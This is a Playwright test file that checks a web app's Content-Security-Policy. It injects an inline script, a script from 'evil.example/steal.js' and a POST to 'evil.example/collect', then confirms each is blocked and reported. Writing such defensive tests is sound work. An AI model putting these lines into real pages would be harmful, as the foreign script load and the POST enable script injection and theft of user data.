/*
 * Probes the page's script and network limits from inside: it reads the policy from the meta tag,
 * then tries an inline script, a script from another origin and a POST there, and compares what
 * ran with the violations reported.
 */
import { expect, openApp, test } from './fixtures';

test('the page runs under its Content-Security-Policy: no inline script, no foreign script', async ({
  page,
  consoleErrors,
}) => {
  await openApp(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self'");

  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      violations.push(event.effectiveDirective),
    );
    const w = window as unknown as { injected?: boolean };
    const inline = document.createElement('script');
    inline.textContent = 'window.injected = true';
    document.body.appendChild(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://evil.example/steal.js';
    // Handlers are set before the element is appended, so neither outcome can be missed.
    const refused = new Promise<boolean>((resolve) => {
      foreign.onerror = () => resolve(true);
      foreign.onload = () => resolve(false);
    });
    document.body.appendChild(foreign);
    // Turning the rejection into a value lets the evaluation finish.
    const leak = await fetch('https://evil.example/collect', { method: 'POST' }).then(
      () => 'sent',
      () => 'refused',
    );
    return { ran: w.injected === true, refused: await refused, leak, violations };
  });
  expect(outcome).toMatchObject({ ran: false, refused: true, leak: 'refused' });
  // Sets ignore order and repeats: both scripts report `script-src-elem`, the fetch reports
  // `connect-src`.
  expect(new Set(outcome.violations)).toEqual(new Set(['script-src-elem', 'connect-src']));
  // The app itself drew without a refusal: every console error here is the probe's own.
  expect(consoleErrors.filter((line) => !/evil\.example|inline script/.test(line))).toEqual([]);
});
